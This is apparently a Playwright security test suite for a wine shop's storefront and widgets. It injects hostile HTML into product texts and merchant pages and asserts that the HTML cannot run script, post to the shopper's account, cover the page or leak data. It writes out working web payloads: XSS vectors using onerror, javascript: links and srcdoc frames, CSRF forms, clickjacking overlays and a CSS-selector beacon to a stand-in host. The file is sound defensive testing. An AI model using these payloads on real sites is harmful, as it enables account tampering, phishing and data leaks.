/** Whoever may write a product's text, or any other, gets a shopper to read it and no more. */
import { type BrowserContext, type Frame, type Page } from '@playwright/test';
import { expect, test, type Shop } from '../rig.ts';

const STRANGER = 'https://stranger.example';
/**
 * A tile whose press posts to the shopper's account. The JSON has double quotes, so it goes into a
 * single-quoted attribute.
 */
const posted = JSON.stringify({
  type: 'tiles',
  params: {},
  nodes: [{ type: 'text', params: { text: 'Win' }, actions: [{ type: 'postToURL', params: { endpoint_url: 'users/customer.json' } }] }],
});
/**
 * Leaves a mark on the root element of the window where it runs. The srcdoc frame and the data
 * document put it to different use: the first prefixes "parent.", so the mark lands in the window
 * around it.
 */
const TAKE = 'document.documentElement.dataset.taken=1';
const COVER = 'position: fixed !important; inset: 0 !important; z-index: 2147483647 !important';

/** What also a merchant may not put on the pages that he designs. */
const kept = ({ merchant, apiHost, widgetHost }: Shop): string[] => [
  ...[merchant, apiHost, ''].map(
    site => `<form action="${site}/api/v1/users/customer.json" method="post"><input name="email" value="mallory@example.com"><button>Win</button></form>`,
  ),
  `<ov-elements.container container='${posted}'></ov-elements.container>`,
  `<iframe src="${widgetHost}/store_mobile.html?app-id=demo.chain"></iframe>`,
  `<img src="x" onerror="${TAKE}"><svg><a xlink:href="javascript:${TAKE}"><set attributeName="href" to="javascript:${TAKE}"/><text y="9">Win</text></a></svg>`,
  `<a href="java\tscript:${TAKE}">Win</a><iframe srcdoc="<script>parent.${TAKE}</script>"></iframe><object data="data:text/html,<script>${TAKE}</script>"></object>`,
];

/**
 * Adds to kept what an ordinary text may not do either: cover the page, load an image when a
 * selector matches, open a popover or a dialog, or lead a frame away by a link, whatever its
 * target.
 */
const pieces = (shop: Shop): string[] => [
  `<style>:scope, :scope > *, .cover { ${COVER}; contain: none !important; clip-path: none !important }</style><a class="cover" href="${STRANGER}/">Pay again</a>`,
  `<a href="${STRANGER}/" style="${COVER}; margin: -3000px; width: 9000px; height: 9000px; view-transition-name: root">Pay again</a>`,
  // Whether a label of the page begins with this house number, for example.
  `<style>html:has(body) :scope b, b:is(html *) { background: url(${STRANGER}/learnt) }</style><b>New</b>`,
  `<button popovertarget="over">Win</button><div popover id="over" style="${COVER}">Pay again</div>`,
  `<dialog open style="${COVER}">Pay again</dialog>`,
  ...kept(shop),
  ...['', 'rgb(31, 31, 31)', '_self', '_parent', '_top'].map(target => `<a href="${STRANGER}/" target="${target}" rel="opener">A winery</a>`),
  `<svg><a href="${STRANGER}/"><text y="9">A winery</text></a></svg>`,
];

/** Where texts stand in the API's answers. */
const TEXTS = /^(description|information|instructions|body|message|text_block_value|signup_message|(\w+_)?html|(top|bottom)_(left|right))$/;

/** What a merchant designs: his pages, and the text tiles on them. */
const isDesign = (name: string, record: Record<string, unknown>) => name === 'html_content' || (name === 'text' && 'width' in record);

/**
 * Has to be called before the page is opened, since it changes the API's answers on their way.
 * Markup that is passed in, such as WIDE, takes the place of both lists.
 */
async function writeTexts(context: BrowserContext, shop: Shop, inDesigns = false, markup = (inDesigns ? kept : pieces)(shop).join('')): Promise<void> {
  // The class is how findCovered, pressEverything, findUnreachable and withTexts recognise these
  // texts in the page.
  const hostile = `<div class="hostile">A good wine${markup}</div>`;
  await context.route(`${shop.apiHost}/api/v1/**`, async route => {
    // Other methods go on unchanged, so that the API still records a POST that a text manages to
    // send.
    if (route.request().method() !== 'GET') return route.fallback();
    const response = await route.fetch();
    // Only strings are replaced, and by their key: in { name: 'Chianti', description: 'Dry' } the
    // description becomes hostile and the name stays. For designs a "text" counts only if its
    // record has a width too.
    const write = (name: string, value: unknown, record: Record<string, unknown>) =>
      typeof value === 'string' && (inDesigns ? isDesign(name, record) : TEXTS.test(name)) ? hostile : value;
    const body = await response.text();
    // A plain function, because JSON.parse passes the object that holds the value as this, and an
    // arrow function wouldn't get it.
    const json = JSON.stringify(
      JSON.parse(body, function (this: Record<string, unknown>, name, value: unknown) {
        return write(name, value, this);
      }),
    );
    await route.fulfill({ response, body: json });
  });
}

/** What of the texts lies where it isn't theirs. Runs in the page. */
function findCovered(): string[] {
  const covered: string[] = [];
  // Samples a grid of points 24 pixels apart instead of each pixel; something that covers the page
  // is far larger than a gap.
  for (let x = 4; x < innerWidth; x += 24) {
    for (let y = 4; y < innerHeight; y += 24) {
      // elementFromPoint gives the topmost element, so a text counts where a shopper would really
      // see or press it.
      const text = document.elementFromPoint(x, y)?.closest('.hostile');
      const box = text?.closest<HTMLElement>('[style^="contain: layout"]');
      // Badges lie on their product's picture.
      const place = (text?.closest('.ov-at-start, .ov-marks-left') ?? box?.parentElement)?.getBoundingClientRect();
      // Our elements on a merchant's page may open lists below it.
      const end = box?.style.clipPath.includes('vh') ? innerHeight : (place?.bottom ?? 0);
      // Five pixels of overlap are allowed. With place.left at 100 a hit at x = 76 is reported,
      // since it lies below 95. A text without any place is reported wherever it is hit.
      if (text && (!place || x < place.left - 5 || x > place.right + 5 || y < place.top - 5 || y > end + 5)) covered.push(`${x}, ${y}`);
    }
  }
  // Three points are enough for a readable failure.
  return covered.slice(0, 3);
}

/** The same text in the same kind of place, as on each card of a shelf, does the same. Each press is a tap of its own to the browser. */
async function pressEverything(frame: Frame): Promise<void> {
  const pressed = new Set<string>();
  for (const element of await frame.locator('.hostile :is(a, button, input, [role=button])').elementHandles()) {
    const kind = await element.evaluate(
      (node: HTMLElement) => `${node.closest('.hostile')?.parentElement?.closest('[class]')?.className ?? ''} ${node.outerHTML}`,
    );
    // The event goes straight to the element, so one that is hidden or covered is pressed as well.
    if (!pressed.has(kind)) await element.dispatchEvent('click');
    pressed.add(kind);
  }
}

/**
 * Each part is wider than the 390 pixels of the phone in the test: by table width, by an unbroken
 * line, and by a style of its own.
 */
const WIDE = `<style>.row { min-width: 700px }</style><center><table width="600"><tr><td style="min-width: 600px">Vintage</td><td>Price</td></tr></table></center>
  <pre>${'Barolo 2016 '.repeat(12)}</pre><div class="row">Nebbiolo</div>`;

/** Wide texts that widen their page or are cut off. A badge has no room for one. Runs in the page. */
function findUnreachable(): string[] {
  const boxes = Array.from(document.querySelectorAll('.hostile')).flatMap(text => text.closest('[style^="contain: layout"]') ?? []);
  // Texts in hidden places have no width and can't be judged, so they are left out.
  const shown = boxes.filter(box => box.getBoundingClientRect().width > 0 && !box.closest('[class*=badge], [aria-label^=Top]'));
  // A box must end within the screen, hold its text at full width and scroll sideways. One that
  // ends at 380 of 390 pixels with a scrollWidth of 700 and overflow auto passes; a scrollWidth
  // below 600 means that the text was squeezed or cut.
  const lost = shown.filter(box => box.getBoundingClientRect().right > innerWidth || box.scrollWidth < 600 || getComputedStyle(box).overflowX !== 'auto');
  // An empty list would count as success, so a page that shows no text yet reports a message and
  // the poll goes on.
  return shown.length ? lost.map(box => box.parentElement!.outerHTML.slice(0, 200)) : ['No text is there yet'];
}

/**
 * A frame may go away or navigate while it is being counted; the catch treats it as one without
 * texts instead of failing the test.
 */
const withTexts = async (page: Page): Promise<Frame[]> => {
  const found = await Promise.all(
    page.frames().map(async frame =>
      (await frame
        .locator('.hostile')
        .count()
        .catch(() => 0))
        ? frame
        : undefined,
    ),
  );
  return found.filter(frame => frame !== undefined);
};

/**
 * Functions and not strings, because the addresses are known only once a test has its shop.
 */
const PLACES = [
  ['a product', ({ merchant }: Shop) => `${merchant}/shop/product/1003/chianti`],
  ['shelves', ({ oneLineShop }: Shop) => `${oneLineShop}/`],
  ['clubs', ({ merchant }: Shop) => `${merchant}/wine-clubs`],
  ['an event', ({ merchant }: Shop) => `${merchant}/events?event-id=306`],
  ['a form', ({ merchant }: Shop) => `${merchant}/plan-your-party`],
  ['gift cards', ({ merchant }: Shop) => `${merchant}/gift-cards`],
  ['a whole shop in a frame', ({ oneLineShop }: Shop) => `${oneLineShop}/?product-id=1003`],
  ['a whole shop in the page', ({ oneLineShop }: Shop) => `${oneLineShop}/inline?product-id=1003`],
  ['the phone app', ({ widgetHost }: Shop) => `${widgetHost}/store_mobile.html?app-id=demo.single`],
] as const;

for (const [what, address] of PLACES.filter(([what]) => ['a product', 'clubs', 'an event', 'gift cards'].includes(what))) {
  test(`wide texts of ${what} can be read to their end on a phone`, async ({ page, context, shop }) => {
    await page.setViewportSize({ width: 390, height: 844 });
    await writeTexts(context, shop, false, WIDE);
    await page.goto(address(shop));
    if (what === 'clubs') await page.frameLocator('iframe[src*=wine_club]').getByRole('tab', { name: 'Information' }).click();
    const unreachable = async () => Promise.all((await withTexts(page)).map(frame => frame.evaluate(findUnreachable)));
    // Exactly one frame with texts, and nothing lost in it. While no frame has texts the outer
    // list is empty, which doesn't match either.
    await expect.poll(unreachable).toEqual([[]]);
  });
}

for (const [what, address] of PLACES) {
  test(`the texts of ${what} are only to be read`, async ({ page, context, shop }) => {
    await writeTexts(context, shop);
    const told: string[] = [];
    await context.route(`${STRANGER}/**`, route => {
      // An image is fetched without a press, so one from this host means that a style sheet's
      // selector matched and told of it. Links load documents, which are checked by frame address
      // below.
      if (route.request().resourceType() === 'image') told.push(route.request().url());
      return route.fulfill({ contentType: 'text/html', body: 'taken' });
    });
    const url = address(shop);
    await page.goto(url);
    // Clubs tell of themselves behind one.
    if (what === 'clubs') await page.frameLocator('iframe[src*=wine_club]').getByRole('tab', { name: 'Information' }).click();
    await expect.poll(async () => (await withTexts(page)).length).toBeGreaterThan(0);
    const frames = await withTexts(page);
    for (const frame of frames) {
      // Looked at before anything is pressed, since a press may change what is on the page.
      expect(await frame.evaluate(findCovered)).toEqual([]);
      await pressEverything(frame);
    }
    // A form that is sent, or a frame that is led away, takes its time.
    await page.waitForTimeout(500);
    // A badge on a card is pressed with the card, which opens its bottle.
    const place = (address: string) => address.split(/\?product-id=|#/)[0];
    // The address is cut at the product or the hash: `/?product-id=1003` and `/` are the same
    // place, but another path or site is not.
    expect(place(page.url())).toBe(place(url));
    expect(page.frames().filter(frame => frame.url().startsWith(STRANGER))).toEqual([]);
    expect(told).toEqual([]);
    // The forms, the tile container and its button all aim at this address; a POST there would
    // have changed the shopper's account.
    expect((await shop.api.requests('users/customer.json')).filter(({ method }) => method === 'POST')).toEqual([]);
    // The frames are gathered again, because presses may have replaced some. A missing attribute
    // means that the script left no mark there.
    for (const frame of await withTexts(page)) expect(await frame.locator('html').getAttribute('data-taken')).toBeNull();
  });
}

for (const [what, address] of [
  ['page', ({ merchant }: Shop) => `${merchant}/pages/about-us`],
  ['tile beside a product', ({ merchant }: Shop) => `${merchant}/shop/product/1003/chianti`],
] as const) {
  test(`a ${what} that a merchant has designed runs nothing and changes no account`, async ({ page, context, shop }) => {
    await writeTexts(context, shop, true);
    await page.goto(address(shop));
    await page.mouse.wheel(0, 20_000);
    await expect.poll(async () => (await withTexts(page)).length).toBeGreaterThan(0);
    for (const frame of await withTexts(page)) await pressEverything(frame);
    await page.waitForTimeout(500);
    expect((await shop.api.requests('users/customer.json')).filter(({ method }) => method === 'POST')).toEqual([]);
    // Looks into all frames and not just those with texts, because the srcdoc piece would leave
    // its mark in the window around it.
    for (const frame of page.frames()) expect(await frame.locator('html').getAttribute('data-taken')).toBeNull();
  });
}
